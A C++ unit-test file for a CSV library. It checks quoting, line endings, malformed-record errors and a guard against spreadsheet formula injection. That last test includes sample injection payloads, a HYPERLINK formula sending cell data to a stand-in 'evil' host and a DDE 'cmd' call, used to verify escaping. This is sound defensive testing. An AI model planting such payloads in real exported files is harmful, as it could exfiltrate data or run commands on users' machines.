// Comma-separated values: fields quoted as RFC 4180 has them, and records read back from any
// line ends, with malformed records told by their line.
#include "files/csv.hpp"

#include <gtest/gtest.h>

namespace zf {
namespace {

std::vector<CsvRecord> all_records(std::string_view text) {
  CsvReader reader(text);
  std::vector<CsvRecord> records;
  for (CsvRecord r; reader.next(r);) records.push_back(r);
  return records;
}

TEST(Csv, FieldsAreQuotedOnlyWhenTheyNeedIt) {
  EXPECT_EQ(csv_field("plain text"), "plain text");
  EXPECT_EQ(csv_field(""), "");
  EXPECT_EQ(csv_field("a,b"), "\"a,b\"");
  EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(csv_field("two\nlines"), "\"two\nlines\"");
  EXPECT_EQ(csv_field("cr\r"), "\"cr\r\"");
  EXPECT_EQ(csv_row({"a", "b,c", ""}), "a,\"b,c\",\r\n");
}

TEST(Csv, WrittenRowsReadBack) {
  const std::vector<std::string> fields = {"x", "a,b", "\"quoted\"", "line\r\nend", "", "ü"};
  const auto records = all_records(csv_row(fields) + csv_row({"next"}));
  ASSERT_EQ(records.size(), 2u);
  EXPECT_EQ(records[0].fields, fields);
  EXPECT_EQ(records[0].error, "");
  EXPECT_EQ(records[1].line, 3u);  // the quoted line end counts
  EXPECT_EQ(records[1].fields, std::vector<std::string>{"next"});
}

TEST(Csv, LineEndsMarksAndEmptyLines) {
  struct Case {
    std::string text;
    std::vector<std::size_t> lines;
  };
  const Case cases[] = {
      {"a,b\r\nc,d\r\n", {1, 2}},
      {"a,b\nc,d", {1, 2}},
      {"a,b\rc,d\r", {1, 2}},
      {"\xEF\xBB\xBF"
       "a,b\r\n\r\n\r\nc,d\n\n",
       {1, 4}},
      {"", {}},
      {"\n\r\n", {}},
  };
  for (const Case& c : cases) {
    const auto records = all_records(c.text);
    std::vector<std::size_t> lines;
    for (const auto& r : records) {
      lines.push_back(r.line);
      EXPECT_EQ(r.error, "") << c.text;
      EXPECT_EQ(r.fields.size(), 2u) << c.text;
    }
    EXPECT_EQ(lines, c.lines) << c.text;
  }
  // The mark is skipped: the first field is "a", not the mark and "a".
  EXPECT_EQ(all_records("\xEF\xBB\xBF"
                        "a,b")[0]
                .fields[0],
            "a");
}

TEST(Csv, MalformedRecordsAreToldAndReadingGoesOn) {
  struct Case {
    std::string text;
    std::string error;
    std::size_t records;
  };
  const Case cases[] = {
      {"\"open,b\r\nc,d\r\n", "a quoted field is not closed", 1},
      {"\"a\"x,b\r\nc,d\r\n", "text after a closing quote", 2},
      {"a,\"" + std::string(CsvReader::kMaxField + 1, 'x') + "\"\r\nc,d\r\n",
       "a field is longer than 1 MB", 2},
      {std::string(CsvReader::kMaxField + 1, 'x') + "\r\nc,d\r\n", "a field is longer than 1 MB",
       2},
      {std::string(CsvReader::kMaxFields + 5, ',') + "\r\nc,d\r\n", "more than 1024 fields", 2},
  };
  for (const Case& c : cases) {
    const auto records = all_records(c.text);
    ASSERT_EQ(records.size(), c.records) << c.error;
    EXPECT_EQ(records[0].error, c.error);
    EXPECT_LE(records[0].fields.size(), CsvReader::kMaxFields);
    if (c.records == 2) {
      EXPECT_EQ(records[1].error, "");
      EXPECT_EQ(records[1].line, 2u);
      EXPECT_EQ(records[1].fields, (std::vector<std::string>{"c", "d"}));
    }
  }
  // A quote inside a plain field is taken as it stands.
  EXPECT_EQ(all_records("ab\"c,d")[0].fields[0], "ab\"c");
}

// A field a spreadsheet would run as a formula is written with an apostrophe in front, and
// the apostrophe is what the reading side takes off again: every field comes back as it was.
TEST(Csv, FormulaStartsAreGuardedAndReadBackWithoutTheGuard) {
  struct Case {
    std::string field;
    std::string written;
  };
  const Case cases[] = {
      {"=1+2", "'=1+2"},
      {"=HYPERLINK(\"http://evil/?\"&A1;\"click\")",
       "\"'=HYPERLINK(\"\"http://evil/?\"\"&A1;\"\"click\"\")\""},
      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"@", "'@"},
      {"-5", "'-5"},
      {"\tname", "'\tname"},
      {"\rname", "\"'\rname\""},
      {"=a,b", "\"'=a,b\""},
      {"'=1", "''=1"},  // an apostrophe of the name's own stays with it
      {"''@x", "'''@x"},
      {"'Brien", "'Brien"},
      {"'", "'"},
      {"O'Neil=1", "O'Neil=1"},
      {" =1", " =1"},
      {"", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.field);
    EXPECT_EQ(csv_field(c.field), c.written);
    const auto records = all_records(csv_row({c.field, "next"}));
    ASSERT_EQ(records.size(), 1u);
    ASSERT_EQ(records[0].fields.size(), 2u);
    EXPECT_EQ(records[0].fields[0] == c.field, !csv_formula_start(c.field));
    EXPECT_EQ(csv_unguarded(records[0].fields[0]), c.field);
  }
  // Fields of older files, written without a guard, read as they stand.
  for (const std::string old : {"=1+2", "@", "-5", "'Brien", "plain", ""})
    EXPECT_EQ(csv_unguarded(old), old);
}

}  // namespace
}  // namespace zf
